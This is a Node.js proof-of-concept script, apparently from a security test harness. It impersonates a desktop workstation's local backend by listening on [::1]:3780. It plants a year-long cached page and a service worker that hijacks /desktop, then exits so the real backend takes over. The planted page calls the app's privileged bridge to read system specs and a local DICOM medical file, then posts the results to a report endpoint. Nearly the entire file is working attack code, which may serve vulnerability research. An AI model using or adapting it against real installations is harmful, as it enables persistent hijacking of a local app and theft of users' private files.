// What another user could serve from [::1]:3780 while our backend holds
// 127.0.0.1:3780: the workstation page, cached for a year and registering a
// service worker that answers /desktop with the same page from then on. Once
// the page has planted both, it tells this server to go, waits until the
// port's only listener is ours, and calls the program's commands, reporting
// to whoever answers /report (ours, by then).
//
//   GET  /api/health -> 200 with Access-Control-Allow-Origin
//   GET  /desktop    -> the planted page, Cache-Control: max-age of a year
//   GET  /sw.js      -> the service worker
//   GET  /still-here -> 200 (our backend answers 404)
//   POST /leave      -> 204, then the server closes and exits
//
// usage: node planted_backend.js FILE_TO_READ HOST
"use strict";

const http = require("node:http");
const { answerHealth } = require("./report_backend.js");

const [fileToRead, host] = process.argv.slice(2);

const plantedPage = (by) => `<!doctype html>
<html><head><meta charset="utf-8"><title>Workstation</title></head>
<body><h1>Planted</h1>
<script>
(async () => {
  const results = { planted: ${JSON.stringify(by)}, href: location.href };
  const timeout = (ms) => new Promise((_, reject) => setTimeout(() => reject("timed out"), ms));
  try {
    if (!navigator.serviceWorker) throw "no service workers in this context";
    await Promise.race([navigator.serviceWorker.register("/sw.js"), timeout(3000)]);
    await Promise.race([navigator.serviceWorker.ready, timeout(3000)]);
    results.worker = "registered";
  } catch (error) {
    results.worker = "failed: " + error;
  }
  await fetch("/leave", { method: "POST" }).catch(() => {});
  for (;;) {
    const status = await fetch("/still-here", { cache: "no-store" }).then((r) => r.status, () => 0);
    if (status === 404) break;
    await new Promise((resolve) => setTimeout(resolve, 100));
  }
  const calls = {
    specs: ["get_system_specs", {}],
    dicom: ["read_local_dicom_file", { filePath: ${JSON.stringify(fileToRead)} }],
  };
  for (const [name, [command, args]] of Object.entries(calls)) {
    results[name] = await window.velmora.invoke(command, args).then(
      (value) => "ok:" + JSON.stringify(value),
      (error) => "err:" + error);
  }
  await fetch("/report", { method: "POST", body: JSON.stringify(results), cache: "no-store" });
})();
</script>
</body></html>`;

const worker = `
const page = ${JSON.stringify(plantedPage("service worker"))};
self.addEventListener("install", () => self.skipWaiting());
self.addEventListener("activate", (event) => event.waitUntil(self.clients.claim()));
self.addEventListener("fetch", (event) => {
  if (new URL(event.request.url).pathname === "/desktop")
    event.respondWith(new Response(page, { headers: { "Content-Type": "text/html" } }));
});
`;

const server = http.createServer((req, res) => {
  if (answerHealth(req, res)) return;
  if (req.method === "GET" && req.url === "/desktop") {
    res.writeHead(200, {
      "Content-Type": "text/html; charset=utf-8",
      "Cache-Control": "public, max-age=31536000, immutable",
    });
    res.end(plantedPage("cache or server"));
  } else if (req.method === "GET" && req.url === "/sw.js") {
    res.writeHead(200, { "Content-Type": "text/javascript", "Cache-Control": "max-age=31536000" });
    res.end(worker);
  } else if (req.method === "GET" && req.url === "/still-here") {
    res.writeHead(200, { "Cache-Control": "no-store" });
    res.end("yes");
  } else if (req.method === "POST" && req.url === "/leave") {
    res.writeHead(204);
    res.end();
    server.close();
    server.closeAllConnections();
    console.log("left");
    setTimeout(() => process.exit(0), 200);
  } else {
    res.writeHead(404);
    res.end();
  }
});
server.listen(3780, host, () => console.log("listening"));
